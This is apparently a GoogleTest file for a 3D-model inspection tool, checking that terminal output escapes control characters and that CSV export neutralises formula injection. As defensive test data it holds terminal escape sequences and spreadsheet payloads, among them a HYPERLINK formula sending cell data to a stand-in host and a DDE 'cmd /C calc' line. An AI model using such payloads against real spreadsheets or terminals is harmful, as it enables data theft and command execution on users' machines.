// Text from outside the tool (file names, a model's generator, an import
// error) where people see it: on a terminal, the summaries show control
// characters and bytes that are not UTF-8 as codes, so that no name moves
// the cursor, sets the title or hides what follows; in a spreadsheet, no
// CSV cell of such text is taken for a formula.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "batch/batch.h"
#include "paths.h"
#include "run_tool.h"

namespace fs = std::filesystem;

namespace {

TEST(TerminalText, ShowsControlsAndBrokenBytesAsCodes) {
  const std::pair<std::string, std::string> cases[] = {
      {"plain/a.obj", "plain/a.obj"},
      {"a\x1b[31mred.obj", "a\\x1b[31mred.obj"},
      {std::string("nul\0tab\tlf\ncr\r", 14), "nul\\x00tab\\x09lf\\x0acr\\x0d"},
      {"del\x7f", "del\\x7f"},
      {"c1\xc2\x9b" "2J", "c1\\u009b2J"},            // CSI as one character
      {"nbsp\xc2\xa0\xc3\xa9", "nbsp\xc2\xa0\xc3\xa9"},  // U+00A0, U+00E9: text
      {"\xf0\x9f\x98\x80", "\xf0\x9f\x98\x80"},          // U+1F600
      {"bad\xff\xfe", "bad\\xff\\xfe"},
      {"overlong\xc0\xaf", "overlong\\xc0\\xaf"},
      {"surrogate\xed\xa0\x80", "surrogate\\xed\\xa0\\x80"},
      {"past\xf4\x90\x80\x80", "past\\xf4\\x90\\x80\\x80"},
      {"cut\xe2\x82", "cut\\xe2\\x82"},
      {"back\\slash\\x41", "back\\\\slash\\\\x41"},  // a name that reads like a code stays apart from one
  };
  for (const auto& [name, shown] : cases) EXPECT_EQ(TerminalText(name), shown) << name;
}

constexpr const char* kTriangle = "v 0 0 0\nv 1 0 0\nv 0 1 0\nf 1 2 3\n";

// One file that fails to import, one that breaks a rule, each named with
// controls: the batch summary and --check's show them as codes.
TEST(TerminalText, EveryStandardErrorSummaryShowsNamesAsCodes) {
  ScratchDir dir;
  fs::create_directory(dir.path / "m");
  WriteFile(dir.path / "m" / "ctl\x01\x1b.obj", "");
  // Not UTF-8 either: the name's own bytes, the same in the batch and in --check.
  WriteFile(dir.path / "m" / "esc\x1b]0;t\x07\xff.obj", kTriangle);
  WriteFile(dir.path / "rules.toml", "max_triangles = 0\n");
  const ToolRun batch = RunTool(kTool, {"--batch", "--no-timing", "-j", "1", "--rules", "rules.toml", "m"}, dir.path);
  EXPECT_EQ(batch.status, 1) << batch.err;
  EXPECT_NE(batch.err.find("\n  import_error: m/ctl\\x01\\x1b.obj\n  breaks max_triangles: m/esc\\x1b]0;t\\x07\\xff.obj\n"),
            std::string::npos)
      << batch.err;
  WriteFile(dir.path / "records.ndjson", batch.out);
  const ToolRun check = RunTool(kTool, {"--check", "--rules", "rules.toml", "records.ndjson"}, dir.path);
  EXPECT_EQ(check.status, 1) << check.err;
  EXPECT_EQ(check.err, "model-inspect: 2 records checked; 1 with rules broken\n  breaks max_triangles: m/esc\\x1b]0;t\\x07\\xff.obj\n");
  // A resumed run lists the files recorded before that were not ok.
  const ToolRun resumed = RunTool(kTool, {"--batch", "--no-timing", "--resume=records.ndjson", "m"}, dir.path);
  EXPECT_NE(resumed.err.find("\n  import_error: m/ctl\\x01\\x1b.obj\n"), std::string::npos) << resumed.err;
  for (const ToolRun* run : {&batch, &check, &resumed})
    EXPECT_EQ(run->err.find_first_of("\x01\x07\x1b"), std::string::npos) << run->err;
}

// The tool's own one-line errors name a file, a list, a folder, a cache,
// a value or a rule as given: a name holding ESC and BEL is shown as codes
// in each, never sent to the terminal as it is.
TEST(TerminalText, EveryOwnErrorLineShowsNamesAsCodes) {
  ScratchDir dir;
  fs::create_directory(dir.path / "m");
  WriteFile(dir.path / "m" / "a.obj", kTriangle);
  WriteFile(dir.path / "rules.toml", "max_triangles = 9\n");
  // A TOML key may spell any character; this one is the name below.
  WriteFile(dir.path / "unknown.toml", "\"e\\u001b[2J\\u0007\" = 1\n");
  const std::string name = "e\x1b[2J\x07";  // none of these exists
  const std::string shown = "e\\x1b[2J\\x07";
  fs::create_directory(dir.path / ("o" + name));
  fs::create_directory(dir.path / ("c" + name));
  const std::string notFound = ": No such file or directory\n";
  const struct {
    std::vector<std::string> args;
    int status;
    std::string line;  // the first line on standard error
  } cases[] = {
      {{"--merge", name}, 2, "model-inspect: cannot read '" + shown + "'" + notFound},
      {{"--check", "--rules", "rules.toml", name}, 2, "model-inspect: cannot read '" + shown + "'" + notFound},
      {{"--duplicates", name}, 2, "model-inspect: cannot read '" + shown + "'" + notFound},
      {{"--html-report", "page.html", name}, 2, "model-inspect: cannot read '" + shown + "'" + notFound},
      {{"--batch", "--no-timing", "--resume=" + name, "m"}, 2, "model-inspect: cannot read '" + shown + "'" + notFound},
      {{"--batch", "--no-timing", "--rules", name, "m"}, 2,
       "model-inspect: cannot read the rules file '" + shown + "'" + notFound},
      {{"--batch", "--no-timing", "--rules", "unknown.toml", "m"}, 2,
       "model-inspect: unknown.toml:1:1: unknown rule '" + shown + "' (model-inspect(1) lists them)\n"},
      {{"--batch", "--no-timing", "--files-from", name, "m"}, 2,
       "model-inspect: cannot read list '" + shown + "'" + notFound},
      {{"--batch", "--no-timing", "--root", name, "m"}, 2, "model-inspect: --root needs a folder, not " + shown + "\n"},
      {{"--batch", "--no-timing", "--jobs=" + name, "m"}, 2,
       "model-inspect: --jobs takes a number of workers from 1 to 4096, not " + shown + "; see model-inspect --help\n"},
      {{"--batch", "--no-timing", "-o", "o" + name, "m"}, 2, "model-inspect: cannot open 'o" + shown + "': Is a directory\n"},
      {{"--batch", "--no-timing", "-o", name + "/out", "m"}, 2, "model-inspect: cannot open '" + shown + "/out'" + notFound},
      {{"--batch", "--no-timing", "--junit", name + "/x.xml", "m"}, 2,
       "model-inspect: cannot write '" + shown + "/x.xml'" + notFound},
      {{"--batch", "--no-timing", "--html-report", name + "/p.html", "m"}, 2,
       "model-inspect: cannot write '" + shown + "/p.html'" + notFound},
      {{"--batch", "--no-timing", "--cache", "c" + name, "m"}, 2,
       "model-inspect: 'c" + shown + "' is not a cache of this tool; refusing to use it as --cache (name a new file, or "
       "one of this tool's caches)\n"},
      {{"--cache-prune", "--cache", name}, 2, "model-inspect: cannot prune cache '" + shown + "'" + notFound},
  };
  for (const auto& c : cases) {
    const ToolRun run = RunTool(kTool, c.args, dir.path);
    EXPECT_EQ(run.status, c.status) << c.line << run.err;
    EXPECT_EQ(run.err.substr(0, run.err.find('\n') + 1), c.line);
    EXPECT_EQ(run.err.find_first_of("\x01\x07\x1b"), std::string::npos) << run.err;
  }
}

// The CSV columns a spreadsheet evaluates: text from outside that begins
// with =, +, -, @, tab or CR gets an apostrophe first; numbers (-1.5) and
// the tool's own words (an up axis "-Z") stay as they are.
TEST(Csv, OutsideTextIsNeverAFormula) {
  const struct {
    const char *path, *error, *generator;
    const char *pathCell, *errorCell, *generatorCell;
  } cases[] = {
      {"m/a.gltf", "", "Blender 4.2", "m/a.gltf", "", "Blender 4.2"},
      {"m/a.gltf", "", "=HYPERLINK(\"http://x/?\"&A1,\"see\")", "m/a.gltf", "",
       "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"see\"\")\""},
      {"m/a.gltf", "", "+1+cmd|' /C calc'!A0", "m/a.gltf", "", "'+1+cmd|' /C calc'!A0"},
      {"m/a.gltf", "", "@SUM(1)", "m/a.gltf", "", "'@SUM(1)"},
      {"m/a.gltf", "", "\tTab", "m/a.gltf", "", "'\tTab"},
      {"m/a.gltf", "", "\rCR", "m/a.gltf", "", "\"'\rCR\""},
      {"=1+1.obj", "-2+3", "x=1", "'=1+1.obj", "'-2+3", "x=1"},
      {"-1.5", "", "'quoted", "'-1.5", "", "'quoted"},
  };
  for (const auto& c : cases) {
    Json record = {{"schema_version", 3},
                   {"input", {{"path", c.path}}},
                   {"status", "ok"},
                   {"scene", {{"bounding_box", {{"min", {-1.5, 0.0, 2.0}}, {"max", {1.0, 1.0, 2.0}}}},
                              {"source", {{"generator", c.generator}, {"up_axis", "-Z"}}}}}};
    if (*c.error != '\0') record["error"] = c.error;
    // path, status, error; size to faces; the box; 0 warnings; hashes,
    // geometry, textures; generator, metres a unit, up axis; cached, path_bytes;
    // the 13 topology columns of a scene without them.
    EXPECT_EQ(CsvRow(record), std::string(c.pathCell) + ",ok," + c.errorCell + ",,,,,,,,-1.5,0.0,2.0,1.0,1.0,2.0,0,,,,,," +
                                  c.generatorCell + ",,-Z,," + std::string(13, ',') + "\r\n");
  }
}

}  // namespace
